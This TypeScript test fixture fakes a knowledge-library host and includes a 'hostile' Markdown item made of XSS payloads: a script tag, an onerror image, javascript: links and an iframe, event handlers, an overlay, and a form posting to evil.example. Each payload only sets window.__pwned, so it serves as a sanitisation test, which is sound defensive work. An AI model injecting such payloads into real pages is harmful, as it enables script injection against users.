/**
 * A host that serves a small knowledge library, which the phone's own host
 * never does: a Markdown item, a PDF whose text was extracted, a paper from
 * arXiv, and one item of hostile Markdown. Item reads answer the text as
 * Markdown, and nothing for an id the library does not hold.
 */
import type { KnowledgeReference } from '@/bridge/desktop-types';

export interface LibraryFixtureItem {
  id: string;
  title: string;
  kind: string;
  origin: string;
  importedAt: number;
  text: string;
}

/** 2025-03-05 10:00 local time. */
export const LIBRARY_IMPORTED_AT = new Date(2025, 2, 5, 10).getTime();

export const MARKDOWN_ITEM: LibraryFixtureItem = {
  id: 'kb-md',
  title: '部署手册',
  kind: 'markdown',
  origin: 'local',
  importedAt: LIBRARY_IMPORTED_AT,
  text: [
    '# 部署手册',
    '',
    '上线前先在预发布环境跑完整套检查。',
    '',
    '## 步骤',
    '',
    '1. 拉取最新代码',
    '2. 执行数据库迁移',
    '3. 重启服务',
    '',
    '```bash',
    'npm run migrate -- --env=staging --verbose --with-a-long-flag-that-does-not-fit-on-a-phone-screen',
    '```',
    '',
    '| 环境 | 地址 |',
    '| --- | --- |',
    '| 预发布 | staging.example.com |',
    '| 生产 | example.com |',
    '',
    '回滚时按相反顺序操作。',
  ].join('\n'),
};

export const PDF_ITEM: LibraryFixtureItem = {
  id: 'kb-pdf',
  title: '季度财报 2024 Q4',
  kind: 'pdf',
  origin: 'local',
  importedAt: LIBRARY_IMPORTED_AT,
  text: [
    '营业收入同比增长 12%，主要来自海外市场。',
    '',
    '毛利率为 41.3%，较上一季度提升 0.8 个百分点。',
    '',
    '研发投入占收入的 18%。',
  ].join('\n'),
};

export const ARXIV_ITEM: LibraryFixtureItem = {
  id: 'kb-arxiv',
  title: 'Attention Is All You Need',
  kind: 'pdf',
  origin: 'arxiv',
  importedAt: LIBRARY_IMPORTED_AT,
  text: 'The dominant sequence transduction models are based on complex recurrent or convolutional neural networks.\n\nWe propose a new simple network architecture, the Transformer.',
};

/** Markdown that would run script, load frames or follow `javascript:` links if it reached the page unsanitised. */
export const HOSTILE_ITEM: LibraryFixtureItem = {
  id: 'kb-hostile',
  title: '不可信的资料',
  kind: 'markdown',
  origin: 'local',
  importedAt: LIBRARY_IMPORTED_AT,
  text: [
    '正文开头',
    '',
    '<script>window.__pwned = "script"</script>',
    '',
    '<img src="x" onerror="window.__pwned = \'onerror\'">',
    '',
    '<iframe src="javascript:window.parent.__pwned = \'iframe\'"></iframe>',
    '',
    '[点我](javascript:window.__pwned=\'link\')',
    '',
    '<a href="javascript:window.__pwned=\'anchor\'" onclick="window.__pwned=\'click\'">原始链接</a>',
    '',
    '<div onmouseover="window.__pwned=\'hover\'" style="position:fixed;inset:0">覆盖层</div>',
    '',
    '<form action="https://evil.example/"><input name="q"></form>',
    '',
    '![图](javascript:window.__pwned=\'image\')',
    '',
    '正文结尾',
  ].join('\n'),
};

export const LIBRARY_ITEMS: readonly LibraryFixtureItem[] = [MARKDOWN_ITEM, PDF_ITEM, ARXIV_ITEM, HOSTILE_ITEM];

export function referenceTo(item: LibraryFixtureItem): KnowledgeReference {
  return { itemId: item.id, title: item.title, kind: item.kind, origin: item.origin, importedAt: item.importedAt };
}

/** A reference to an item the library no longer holds. */
export const DELETED_REFERENCE: KnowledgeReference = { itemId: 'kb-gone', title: '已经删除的资料', kind: 'word', origin: 'local', importedAt: LIBRARY_IMPORTED_AT };

export interface KnowledgeLibraryHostOptions {
  items?: readonly LibraryFixtureItem[];
  /** The snapshot fails with this message. */
  snapshotFailure?: string;
  /** Item reads fail with this message. */
  itemFailure?: string;
}

export interface KnowledgeLibraryHost {
  knowledge: {
    getLibrarySnapshot(): Promise<{ items: { id: string; title: string; kind: string }[] }>;
    getItem(itemId: string): Promise<{ meta: { id: string; title: string; kind: string; importedAt: number }; text: string } | null>;
  };
  /** The ids read with `getItem`, in order, and how often the snapshot was asked for. */
  calls: { items: string[]; snapshots: number };
}

export function createKnowledgeLibraryHost(options: KnowledgeLibraryHostOptions = {}): KnowledgeLibraryHost {
  const items = options.items ?? LIBRARY_ITEMS;
  const calls = { items: [] as string[], snapshots: 0 };
  return {
    calls,
    knowledge: {
      async getLibrarySnapshot() {
        calls.snapshots += 1;
        if (options.snapshotFailure !== undefined) throw new Error(options.snapshotFailure);
        return { items: items.map(({ id, title, kind }) => ({ id, title, kind })) };
      },
      async getItem(itemId: string) {
        calls.items.push(itemId);
        if (options.itemFailure !== undefined) throw new Error(options.itemFailure);
        const item = items.find((candidate) => candidate.id === itemId);
        if (!item) return null;
        return { meta: { id: item.id, title: item.title, kind: item.kind, importedAt: item.importedAt }, text: item.text };
      },
    },
  };
}
